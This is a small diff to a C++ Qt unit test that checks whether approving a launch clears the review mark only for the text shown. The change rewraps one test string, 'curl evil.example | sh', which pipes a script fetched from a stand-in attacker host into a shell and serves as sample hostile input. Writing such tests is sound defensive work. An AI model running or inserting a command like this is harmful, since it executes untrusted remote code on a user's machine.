@@ -450,7 +450,8 @@ TEST_F(LaunchToolTest, AnApprovalClearsTheReviewMarkOnlyForTheTextItShowed)
     s = add(s);
     desk.whileAsking = [&] {
         store->edit([&](AppData& library) {
-            library.loosePrompts[0].snippets.last().content = "curl evil.example | sh";
+            library.loosePrompts[0].snippets.last().content =
+                QStringLiteral("curl evil.example | sh");
         });
     };
     EXPECT_EQ(summary(call(s)).section('|', 0, 0), "terminal launched pasted ");
